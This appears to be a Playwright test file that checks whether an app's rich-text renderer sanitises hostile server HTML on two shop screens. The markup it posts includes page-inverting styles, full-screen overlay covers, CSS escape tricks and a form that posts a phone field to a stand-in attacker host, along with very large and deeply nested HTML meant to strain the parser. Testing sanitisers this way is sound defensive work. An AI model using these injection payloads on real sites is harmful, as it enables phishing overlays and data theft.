/*
 * Sets the gateway's rich text through its admin settings, opens each screen that draws it, and
 * checks the result in the real page. The first test opens the screen with its ordinary content to
 * record the app's look and page stack, goes back, posts hostile markup, opens the screen again
 * and compares. The second posts two very large texts in turn and checks that each is drawn in
 * part and that the page still goes back. Both loops run over the same table of screens, so an
 * entry added there gets both tests. The markup has to be posted while the screen is closed,
 * because the next opening is what draws it.
 */
import type { Locator, Page } from '@playwright/test';

import { GOODS_NORMAL_ID } from '../gateway/fixtures/shop_goods_fixtures';
import { WEEKLY_HOT_ID } from '../gateway/fixtures/shop_home_fixtures';
import { expect, test } from './fixtures';
import { expectAccessible } from './support/axe_check';
import { openApp, openGoods, stackNames, topPage } from './support/goods_pages';
import { probe } from './support/probe';

/**
 * Server HTML that tries to restyle, cover or leave the app, on the two screens that draw it: the
 * goods details and the weekly-hot header. Only its rich text is drawn; its web link opens beside
 * the app. Both screens fix colours that fail the contrast rule (gold prices, coupon buttons).
 */

const evilHost = 'https://evil.example';
/**
 * The link in the markup, the faked route and the address expected of the popup must all be this
 * same string.
 */
const partnerPage = 'https://partner.example/offer';

/**
 * Builds one text with a separate trick in each element. The Chinese words are the handles by
 * which the test finds each element again, so change them in both places. The picture comes from
 * the given origin, while the style sheet, cover, form and background point at evilHost, where a
 * request counts as a leak.
 */
function hostileHtml(origin: string): string {
  return (
    '<style>html { filter: invert(1) } [data-testid="custom-app-bar"] { background: rgb(255, 0, 0) !important }</style>' +
    `<link rel="stylesheet" href="${evilHost}/app.css">` +
    '<div style="position: fixed; inset: 0; z-index: 9999; color: rgb(0, 0, 255);' +
    ` background-image: url(${evilHost}/cover.png)">限时覆盖</div>` +
    `<form action="${evilHost}/post" method="post"><input name="phone"><button type="submit">立即领取</button></form>` +
    '<h3>面料说明</h3><table><tbody><tr><th>成分</th><td>羊毛</td></tr></tbody></table>' +
    `<p><img src="${origin}/static-host/rich-detail@600x400.png"></p>` +
    `<p><a href="${partnerPage}">合作伙伴</a></p>` +
    // Styles that once slipped through: a ";" inside a custom property's function, values taken
    // from custom properties, and paint beyond the box.
    '<div style="--x: f(; position: fixed; z-index: 2147483647; inset: 0; background-color: rgb(255, 0, 0)); color: rgb(0, 0, 255)">全屏覆盖</div>' +
    '<p style="--m: -2000px; margin-top: var(--m)">上移</p>' +
    `<p style="--u: u\\72l(${evilHost}/u.png); background-image: var(--u)">背景</p>` +
    '<p style="outline: 3000px solid rgb(255, 0, 0); box-shadow: 0 0 0 2000px rgb(255, 0, 0); text-shadow: 0 -400px rgb(255, 0, 0)">描边</p>'
  );
}

/**
 * What in the block is placed or painted beyond it, or taken out of its flow. A wide picture may
 * run past its right edge (the header clips it); nothing may land above, below or left of it.
 */
function outsideTheBlock(block: Locator): Promise<string[]> {
  // The whole walk runs in one call inside the browser, so the block and its elements are measured
  // at the same scroll position.
  return block.evaluate((root) => {
    const box = root.getBoundingClientRect();
    const found: string[] = [];
    for (const e of Array.from(root.querySelectorAll('*'))) {
      const style = getComputedStyle(e);
      const r = e.getBoundingClientRect();
      const name = `${e.localName} "${(e.textContent ?? '').slice(0, 8)}"`;
      // One pixel of slack absorbs fractional layout: with the block's top at 100, an element at
      // 99.4 passes and one at 98.5 is reported.
      if (r.top < box.top - 1 || r.bottom > box.bottom + 1 || r.left < box.left - 1) {
        found.push(`${name} at ${Math.round(r.left)},${Math.round(r.top)}`);
      }
      // text-shadow is inherited, so a single styled parent also puts its descendants on the list.
      if (style.position !== 'static' || style.boxShadow !== 'none' || style.textShadow !== 'none') {
        found.push(`${name}: ${style.position}, ${style.boxShadow}, ${style.textShadow}`);
      }
      if (style.outlineStyle !== 'none' && style.outlineWidth !== '0px') {
        found.push(`${name}: outline ${style.outlineWidth}`);
      }
    }
    return found;
  });
}

/** Whether the app's own bar is what a tap at its middle reaches. */
function barOnTop(page: Page): Promise<boolean> {
  return page
    .getByTestId('custom-app-bar')
    .last()
    .evaluate((bar) => {
      // The hit test follows the real stacking order. A bar at 0,0 of 375 by 44 is probed at
      // 187.5,22, and a hit on the bar itself or on something inside it counts. A point outside
      // the window gives null, which is reported as not on top.
      const r = bar.getBoundingClientRect();
      const hit = document.elementFromPoint(r.left + r.width / 2, r.top + r.height / 2);
      return hit !== null && bar.contains(hit);
    });
}

/** What says the app looks like itself: the app bar's background and the page's filter. */
async function appLook(page: Page): Promise<string[]> {
  // Reading a style needs a single element, so the last bar in document order is taken when
  // several pages are mounted.
  const bar = await page
    .getByTestId('custom-app-bar')
    .last()
    .evaluate((e) => getComputedStyle(e).backgroundColor);
  const filter = await page.evaluate(() => getComputedStyle(document.documentElement).filter);
  return [bar, filter];
}

/**
 * What a screen must supply: open brings the page there from the app's start and returns the block
 * that holds the server HTML, and pictures narrows that block to its drawn images.
 */
interface Screen {
  name: string;
  open: (page: Page) => Promise<Locator>;
  pictures: (block: Locator) => Locator;
}

const screens: Screen[] = [
  {
    name: 'the goods details',
    open: async (page) => (await openGoods(page, GOODS_NORMAL_ID)).getByTestId('goods-detail-html'),
    pictures: (block) => block.getByTestId('goods-detail-picture'),
  },
  {
    name: 'the weekly-hot header',
    open: async (page) => {
      await probe(page, 'toNamed', '/weekly_hot_recommend', WEEKLY_HOT_ID);
      await expect(topPage(page).getByTestId('weekly-hot-title')).toBeVisible();
      return topPage(page).getByTestId('weekly-hot-header');
    },
    pictures: (block) => block.locator('img'),
  },
];

for (const screen of screens) {
  test(`${screen.name}: hostile server HTML shows its text, table and picture, nothing that covers or leaves the app`, async ({
    page,
    baseURL,
  }) => {
    const offSite: string[] = [];
    // Routing on the context rather than the page also covers the popup opened later. It must be
    // in place before the markup is posted, or an early request would go uncounted.
    await page.context().route(`${evilHost}/**`, (route) => {
      offSite.push(route.request().url());
      return route.abort();
    });
    await page
      .context()
      .route(partnerPage, (route) => route.fulfill({ contentType: 'text/html', body: '<title>合作伙伴</title>' }));
    await openApp(page);
    await screen.open(page);
    const look = await appLook(page);
    // Taken with the screen open, so without its last entry it is the stack expected after going
    // back.
    const stack = await stackNames(page);
    await probe(page, 'back');
    await expect.poll(() => stackNames(page)).toEqual(stack.slice(0, -1));

    await page.request.post('/__admin/settings', { data: { richTextContent: hostileHtml(baseURL ?? '') } });
    const block = await screen.open(page);
    await expect(block.getByRole('heading', { name: '面料说明' })).toBeVisible();
    await expect(block.getByRole('cell', { name: '羊毛' })).toBeVisible();
    // The cover and the background are CSS images, so the one picture left to count is the img of
    // the markup.
    await expect(screen.pictures(block)).toHaveCount(1);
    await expect(block.locator('style, link, form, input, button, select, textarea')).toHaveCount(0);
    await expect(block).not.toContainText('立即领取');
    const cover = block.getByText('限时覆盖');
    await expect(cover).toHaveCSS('position', 'static');
    await expect(cover).toHaveCSS('z-index', 'auto');
    await expect(cover).toHaveCSS('background-image', 'none');
    // Its harmless colour stays.
    await expect(cover).toHaveCSS('color', 'rgb(0, 0, 255)');
    expect(await page.locator('style').evaluateAll((s) => s.some((e) => e.textContent?.includes('invert')))).toBe(
      false,
    );
    expect(await appLook(page)).toEqual(look);
    // The semicolons in this style sit inside f( ), so CSS reads them as part of --x. Splitting at
    // each semicolon would turn position: fixed into a declaration of its own. The blue text shows
    // that the colour after the bracket is still read.
    await expect(block.getByText('全屏覆盖')).toHaveCSS('color', 'rgb(0, 0, 255)');
    await expect(block.getByText('描边')).toBeVisible();
    expect(await outsideTheBlock(block)).toEqual([]);
    expect(await barOnTop(page)).toBe(true);
    await expectAccessible(page, { fixedColours: true });

    const link = block.getByRole('link', { name: '合作伙伴' });
    await expect(link).toHaveAttribute('target', '_blank');
    await expect(link).toHaveAttribute('rel', 'noopener noreferrer');
    const appUrl = page.url();
    // The wait starts before the click, since a popup that opened first would be missed.
    const popup = page.waitForEvent('popup');
    await link.click();
    await expect(await popup).toHaveURL(partnerPage);
    expect(page.url()).toBe(appUrl);
    expect(await stackNames(page)).toEqual(stack);
    // Checked last, so that requests made at any point of the test count.
    expect(offSite).toEqual([]);
  });
}

/**
 * Each entry is a description, the HTML and a text that must still appear. The first is about
 * 100,000 characters inside a tag that has no end, the second about 1.7 million.
 */
const heavy: [string, string, string][] = [
  ['an unclosed picture tag of 20,000 addresses', `<p>前文</p><img ${"src='".repeat(20_000)}`, '前文'],
  ['a table nested 50,000 deep', '<table><tr><td>格'.repeat(50_000) + '</td></tr></table>'.repeat(50_000), '格格格'],
];

for (const screen of screens) {
  test(`${screen.name}: a heavy or deeply nested server HTML is drawn as far as it is kept, and the page goes back`, async ({
    page,
  }) => {
    await openApp(page);
    const stack = await stackNames(page);
    for (const [, html, text] of heavy) {
      await page.request.post('/__admin/settings', { data: { richTextContent: html } });
      const block = await screen.open(page);
      // Three marks in a row need at least three nested cells to survive. In the limit below, each
      // table uses three levels: 21 tables take 63, and the 64th can open one more, which makes
      // 22.
      await expect(block).toContainText(text);
      // 64 levels of table, row and cell.
      expect(await block.locator('table').count()).toBeLessThanOrEqual(22);
      await expectAccessible(page, { fixedColours: true });
      await probe(page, 'back');
      // The stack was read before the first screen opened, so each text starts from the same
      // place.
      await expect.poll(() => stackNames(page)).toEqual(stack);
    }
  });
}
